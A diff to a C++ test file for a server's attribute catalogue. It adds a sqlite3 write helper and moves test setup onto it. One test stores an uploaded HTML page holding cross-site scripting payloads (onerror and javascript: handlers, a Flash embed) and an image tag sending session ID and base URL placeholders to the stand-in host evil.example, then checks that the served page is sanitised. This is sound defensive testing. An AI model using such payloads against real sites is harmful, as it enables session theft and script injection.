@@ -50,6 +50,10 @@ class AttributeCatalogueTest : public RestoringServerDataPathTest {
   std::string Query(const std::string& sql) const {
     return demo_test::Sqlite3(server_->DatabasePath(), sql);
   }
+  // Writes set-up rows with the sqlite3 program; raises when that fails.
+  void Sqlite3Write(const std::string& sql) const {
+    demo_test::Sqlite3Write(server_->DatabasePath(), sql);
+  }
 
   SharedCatalogueReset reset_;
 };
@@ -204,11 +208,12 @@ TEST_P(AttributeCatalogueTest, AStoredRenderingIsServedOnlyAfterSanitising) {
 // page's policy is in its head (the default head text ends with an element
 // that closes the head).
 TEST_P(AttributeCatalogueTest, AnUploadedHtmlPageRunsNothingAndKeepsNoPlaceholders) {
-  Query("UPDATE AVB SET AVB_FILENAME = 'cert.html', AVB_VALUE = CAST('<p>Cert</p>"
-        "<!--><img src=x onerror=alert(1)>--><!---><a href=javascript:alert(2)>x</a>-->"
-        "<embed src=\"movie.swf\" type=\"application/x-shockwave-flash\">"
-        "<img src=\"https://evil.example/?s=__SESSIONID__&b=__BASEURL__\">"
-        "<p title=\"__DOWNLOAD__\">__SESSIONID__</p>' AS BLOB) WHERE AVB_ID = 1");
+  Sqlite3Write(
+      "UPDATE AVB SET AVB_FILENAME = 'cert.html', AVB_VALUE = CAST('<p>Cert</p>"
+      "<!--><img src=x onerror=alert(1)>--><!---><a href=javascript:alert(2)>x</a>-->"
+      "<embed src=\"movie.swf\" type=\"application/x-shockwave-flash\">"
+      "<img src=\"https://evil.example/?s=__SESSIONID__&b=__BASEURL__\">"
+      "<p title=\"__DOWNLOAD__\">__SESSIONID__</p>' AS BLOB) WHERE AVB_ID = 1");
   std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
   appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
   const std::string page = passer.GetHTMLBlobAttribute(2, 1, 10, 3, "cert");
@@ -223,7 +228,7 @@ TEST_P(AttributeCatalogueTest, AnUploadedHtmlPageRunsNothingAndKeepsNoPlaceholde
   EXPECT_EQ(page.find("<embed", content), std::string::npos) << page;
   EXPECT_EQ(test_support::Html5HeadMetas(page), "Content-Security-Policy\n") << page;
   // A text file's page too.
-  Query("UPDATE AVB SET AVB_FILENAME = 'cert.txt' WHERE AVB_ID = 1");
+  Sqlite3Write("UPDATE AVB SET AVB_FILENAME = 'cert.txt' WHERE AVB_ID = 1");
   const std::string text = passer.GetHTMLBlobAttribute(2, 1, 10, 3, "");
   EXPECT_EQ(text.find("__SESSIONID__"), std::string::npos) << text;
   EXPECT_EQ(test_support::Html5HeadMetas(text), "Content-Type\nContent-Security-Policy\n")
@@ -233,8 +238,9 @@ TEST_P(AttributeCatalogueTest, AnUploadedHtmlPageRunsNothingAndKeepsNoPlaceholde
 // The server reads only values the user may see: jsmith's rights reach his
 // own resource only, and his "Skills.Visible" logic hides parent attributes.
 TEST_P(AttributeCatalogueTest, AUserReadsOnlyTheValuesTheUserMaySee) {
-  Query("INSERT INTO AVC (AVC_TBL_ID, AVC_ATB_ID, AVC_ATR_ID, AVC_ACF_ID, AVC_VALUE) "
-        "VALUES (2, 1, 9, 4, 'Hidden from jsmith')");
+  Sqlite3Write(
+      "INSERT INTO AVC (AVC_TBL_ID, AVC_ATB_ID, AVC_ATR_ID, AVC_ACF_ID, AVC_VALUE) "
+      "VALUES (2, 1, 9, 4, 'Hidden from jsmith')");
   std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
   appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
   struct Case {
@@ -312,7 +318,7 @@ class BrokenCatalogueTest : public AttributeCatalogueTest {
 TEST_P(BrokenCatalogueTest, AFailedLoadIsNotSharedAndTheNextSessionLoadsAgain) {
   std::unique_ptr<database::TQ3Database> first = LogOn("Administrator", kAdminPassword);
   EXPECT_EQ(database::SessionAttributeCollection(*first).GetAttrCount(), 0);
-  Query("DELETE FROM AFT WHERE AFT_ID = 9");
+  Sqlite3Write("DELETE FROM AFT WHERE AFT_ID = 9");
   std::unique_ptr<database::TQ3Database> second = LogOn("Administrator", kAdminPassword);
   EXPECT_GT(database::SessionAttributeCollection(*second).GetAttrCount(), 0);
   EXPECT_NE(database::SessionAttributeCollection(*second).Core(), database::SessionAttributeCollection(*first).Core());
